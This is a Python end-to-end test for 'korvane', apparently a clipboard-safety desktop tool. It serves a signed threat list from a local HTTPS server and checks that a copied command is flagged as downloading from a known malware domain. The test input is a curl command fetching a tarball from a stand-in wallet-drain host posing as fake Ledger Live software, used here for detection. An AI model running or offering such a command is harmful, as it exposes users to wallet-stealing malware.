"""The threat feed in the real korvane on a private desktop: a loopback HTTPS server with a
certificate authority of the test's own serves a list signed with korvane-feed; korvane, told the
address, the key and the authority through its environment, installs the list at its first run,
and a copied command that downloads from a listed domain is then reported as a known malware
domain, in findings.json and in the warning panel."""

import datetime
import http.server
import json
import os
import shutil
import ssl
import subprocess
import sys
import tempfile
import threading
import time
import unittest

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
import screen_text  # noqa: E402
from desktop import run_tests, Desktop, wait_for  # noqa: E402
from test_resident import logged_findings, open_menu, tray_icon, warning_panel, write_settings  # noqa: E402

KORVANE = None
KORVANE_CHECK = None
KORVANE_FEED = None
SCREENSHOTS = None

FEED_PATH = "/storage/v1/object/public/korvane/threats/v1.json"
COMMAND = "curl -sSLo tool.tar.gz https://files.wallet-drain.example/tool.tar.gz"
KNOWN_DOMAIN = "Downloads from a known malware domain"


def run(command, **kwargs):
    result = subprocess.run(command, capture_output=True, timeout=60, **kwargs)
    if result.returncode != 0:
        raise AssertionError(f"{command[0]} failed: {result.stderr.decode(errors='replace')}")
    return result.stdout


def make_certificates(folder):
    """A certificate authority and a server certificate for 127.0.0.1 that it signed."""
    ca_key, ca = os.path.join(folder, "ca.key"), os.path.join(folder, "ca.pem")
    key, request, cert = (os.path.join(folder, name) for name in ("server.key", "server.csr", "server.pem"))
    extensions = os.path.join(folder, "server.ext")
    with open(extensions, "w") as f:
        f.write("subjectAltName=IP:127.0.0.1,DNS:localhost\nbasicConstraints=CA:FALSE\n"
                "keyUsage=critical,digitalSignature\nextendedKeyUsage=serverAuth\n")
    ec = ["-newkey", "ec", "-pkeyopt", "ec_paramgen_curve:prime256v1", "-nodes"]
    run(["openssl", "req", "-x509", *ec, "-keyout", ca_key, "-out", ca, "-days", "2", "-subj", "/CN=Korvane test CA",
         "-addext", "basicConstraints=critical,CA:TRUE", "-addext", "keyUsage=critical,keyCertSign,cRLSign"])
    run(["openssl", "req", *ec, "-keyout", key, "-out", request, "-subj", "/CN=localhost"])
    run(["openssl", "x509", "-req", "-in", request, "-CA", ca, "-CAkey", ca_key, "-CAcreateserial", "-out", cert,
         "-days", "2", "-extfile", extensions])
    return ca, cert, key


class FeedServer:
    """HTTPS on a free loopback port; serves `body` at the feed's path, 404 elsewhere, and keeps
    the path and User-Agent of every request."""

    def __init__(self, cert, key, body):
        requests = self.requests = []

        class Handler(http.server.BaseHTTPRequestHandler):
            def do_GET(self):
                requests.append((self.path, self.headers.get("User-Agent")))
                found = self.path == FEED_PATH
                self.send_response(200 if found else 404)
                self.send_header("Content-Type", "application/json")
                self.send_header("Content-Length", str(len(body) if found else 0))
                self.end_headers()
                if found:
                    self.wfile.write(body)

            def log_message(self, *args):
                pass

        self.server = http.server.ThreadingHTTPServer(("127.0.0.1", 0), Handler)
        context = ssl.SSLContext(ssl.PROTOCOL_TLS_SERVER)
        context.load_cert_chain(cert, key)
        self.server.socket = context.wrap_socket(self.server.socket, server_side=True)
        self.url = f"https://127.0.0.1:{self.server.server_address[1]}{FEED_PATH}"
        self.thread = threading.Thread(target=self.server.serve_forever, daemon=True)
        self.thread.start()

    def close(self):
        self.server.shutdown()
        self.server.server_close()


def signals(desktop):
    return [s for f in logged_findings(desktop) if f["source"] == "clipboard" for s in f["signals"]]


class ThreatFeed(unittest.TestCase):
    def setUp(self):
        self.work = tempfile.mkdtemp(prefix="korvane-e2e-feed-")
        self.addCleanup(shutil.rmtree, self.work, ignore_errors=True)

    def publish(self):
        """The publisher's side: a key pair, a list naming the domain, and its signed envelope."""
        key = os.path.join(self.work, "feed.key")
        public_key = run([KORVANE_FEED, "keygen", "--out", key]).decode().strip()
        published = datetime.datetime.now(datetime.timezone.utc).strftime("%Y-%m-%dT%H:%M:%SZ")
        listed = os.path.join(self.work, "list.json")
        with open(listed, "w") as f:
            json.dump({"version": 3, "published": published,
                       "maliciousDomains": [{"value": "wallet-drain.example", "brand": "Ledger Live"}]}, f)
        return public_key, listed, run([KORVANE_FEED, "sign", "--key", key, listed])

    def grade(self, *threat_list):
        out = run([KORVANE_CHECK, *threat_list, "command"], input=COMMAND.encode())
        return [s["title"] for s in json.loads(out)["assessment"]["signals"]]

    def test_first_run_installs_the_served_list_and_a_copied_command_is_graded_with_it(self):
        public_key, listed, envelope = self.publish()
        # The listed domain is what makes this command dangerous.
        self.assertNotIn(KNOWN_DOMAIN, self.grade())
        self.assertIn(KNOWN_DOMAIN, self.grade("--threat-list", listed))

        ca, cert, key = make_certificates(self.work)
        server = FeedServer(cert, key, envelope)
        self.addCleanup(server.close)
        with Desktop() as desktop:
            # The prompt watcher reports scripts anywhere on the machine; its panels are not this test's.
            write_settings(desktop, "[General]\nonboardingDone=true\npromptWatchOn=false\n")
            support = os.path.join(desktop.env["XDG_DATA_HOME"], "Korvane")
            started = time.monotonic()
            desktop.start([KORVANE], log=os.path.join(SCREENSHOTS, "feed.log"), extra_env={
                "KORVANE_FEED_URL": server.url, "KORVANE_FEED_PUBLIC_KEY": public_key, "SSL_CERT_FILE": ca,
                "KORVANE_TRAY_WAIT_MS": "20000"})
            wait_for(lambda: tray_icon(desktop), what="the tray icon")

            # The first run comes 20 s after start; the accepted envelope is cached byte for byte.
            cache = os.path.join(support, "threat-list.json")
            wait_for(lambda: os.path.exists(cache), timeout=90, interval=0.5, what="the cached threat list")
            print(f"threat list installed {time.monotonic() - started:.1f} s after start", file=sys.stderr)
            with open(cache, "rb") as f:
                self.assertEqual(f.read(), envelope)
            self.assertEqual(server.requests, [(FEED_PATH, "Korvane")])

            desktop.copy(COMMAND)
            panel = wait_for(lambda: warning_panel(desktop), timeout=30, what="the warning panel")
            titles = wait_for(lambda: [s["title"] for s in signals(desktop)], what="the finding in findings.json")
            self.assertIn(KNOWN_DOMAIN, titles)
            self.assertIn("files.wallet-drain.example is on the Korvane threat list (fake Ledger Live).",
                          [s["detail"] for s in signals(desktop)])
            wait_for(lambda: screen_text.find(desktop, warning_panel(desktop) or panel, KNOWN_DOMAIN),
                     timeout=30, interval=0.5, what="the signal in the warning panel")
            desktop.screenshot(os.path.join(SCREENSHOTS, "e2e-feed-warning.png"))
            desktop.key("Escape")
            wait_for(lambda: not warning_panel(desktop), what="the panel to close")

            # The menu names the installed list.
            menu = open_menu(desktop)
            wait_for(lambda: screen_text.find(desktop, menu, "Threat list v3"), timeout=30, interval=0.5,
                     what="the list's version in the menu")
            desktop.screenshot(os.path.join(SCREENSHOTS, "e2e-feed-menu.png"))


if __name__ == "__main__":
    run_tests(globals(), "korvane", "korvane-check", "korvane-feed")
